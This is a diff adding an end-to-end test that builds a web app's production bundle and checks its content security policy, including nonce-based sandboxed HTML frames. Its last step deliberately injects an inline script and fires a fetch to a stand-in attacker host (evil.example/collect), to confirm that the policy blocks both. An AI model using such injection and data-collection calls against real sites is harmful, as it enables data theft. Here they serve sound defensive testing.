@@ -1,0 +1,105 @@
+import { mkdtempSync, rmSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
+import { build, preview } from 'vite';
+import type { PreviewServer } from 'vite';
+import { startJourney } from './journey';
+import type { Journey } from './journey';
+
+const configFile = new URL('../../app/vite.config.ts', import.meta.url).pathname;
+
+/** Records every refusal of the page's content security policy as "directive blocked-address". */
+function recordViolations(): void {
+  const seen: string[] = [];
+  (window as unknown as { violations: string[] }).violations = seen;
+  document.addEventListener('securitypolicyviolation', (event) => {
+    seen.push(`${event.effectiveDirective} ${event.blockedURI}`);
+  });
+}
+
+describe('the production build', () => {
+  let outDir: string;
+  let server: PreviewServer;
+  let appUrl: string;
+  let journey: Journey;
+
+  beforeAll(async () => {
+    outDir = mkdtempSync(join(tmpdir(), 'varnel-production-'));
+    process.env.VITE_CONFIG_BASE_URL = inject('standInUrls').config;
+    await build({ configFile, logLevel: 'error', build: { outDir, emptyOutDir: true } });
+    server = await preview({
+      configFile,
+      logLevel: 'error',
+      build: { outDir },
+      preview: { port: 0, strictPort: false, host: '127.0.0.1' },
+    });
+    const url = server.resolvedUrls?.local[0];
+    if (url === undefined) throw new Error('The preview server did not report its address');
+    appUrl = url;
+    journey = await startJourney();
+  });
+  afterAll(async () => {
+    await journey?.close();
+    await new Promise<void>((resolve) => server?.httpServer.close(() => resolve()));
+    rmSync(outDir, { recursive: true, force: true });
+  });
+
+  it('starts under its content security policy, which lets HTML frames run only their own script', async () => {
+    const { page } = journey;
+    // A frame document as the HTML views write it, taken from the dev server's gallery.
+    await journey.open('/__gallery/html');
+    const block = page.locator('iframe[title="html-block-0"]');
+    await block.waitFor({ timeout: 45_000 });
+    const frameDocument = (await block.getAttribute('srcdoc')) ?? '';
+    expect(frameDocument).toContain('<script nonce=');
+
+    await page.addInitScript(recordViolations);
+    await page.goto(appUrl);
+    await page.getByRole('navigation', { name: 'main' }).waitFor({ timeout: 30_000 });
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    expect(policy).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/=]+';/);
+    expect(policy).toContain("object-src 'none'");
+    expect(policy).toContain("base-uri 'none'");
+    expect(policy).toMatch(/frame-src [^;]*https:\/\/www\.youtube\.com/);
+    expect(policy).toMatch(/connect-src 'self' http:\/\/127\.0\.0\.1:\*/);
+    const violations = () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);
+    expect(await violations()).toEqual([]);
+
+    // Our frame script runs in a sandboxed frame of the built page (which inherits its policy) and
+    // reports with the nonce it was handed; a script of anyone else's and a call elsewhere are refused.
+    const report = await page.evaluate(
+      (srcdoc) =>
+        new Promise<unknown>((resolve) => {
+          const frame = document.createElement('iframe');
+          frame.sandbox.add('allow-scripts');
+          frame.name = JSON.stringify({
+            nonce: 'production-check',
+            heightMode: 'container',
+            anchorScroll: false,
+          });
+          frame.srcdoc = srcdoc;
+          window.addEventListener('message', (event) => {
+            if (event.source === frame.contentWindow) resolve(event.data);
+          });
+          setTimeout(() => resolve('no report within 10 s'), 10_000);
+          document.body.append(frame);
+        }),
+      frameDocument,
+    );
+    expect(report).toMatchObject({ channel: 'varnel-html-frame', nonce: 'production-check', kind: 'height' });
+
+    await page.evaluate(async () => {
+      const script = document.createElement('script');
+      script.textContent = 'window.injected = true;';
+      document.body.append(script);
+      await fetch('https://evil.example/collect').catch(() => undefined);
+    });
+    expect(await page.evaluate(() => (window as unknown as { injected?: boolean }).injected)).toBeUndefined();
+    await expect
+      .poll(violations)
+      .toEqual(
+        expect.arrayContaining(['script-src-elem inline', 'connect-src https://evil.example/collect']),
+      );
+  });
+});
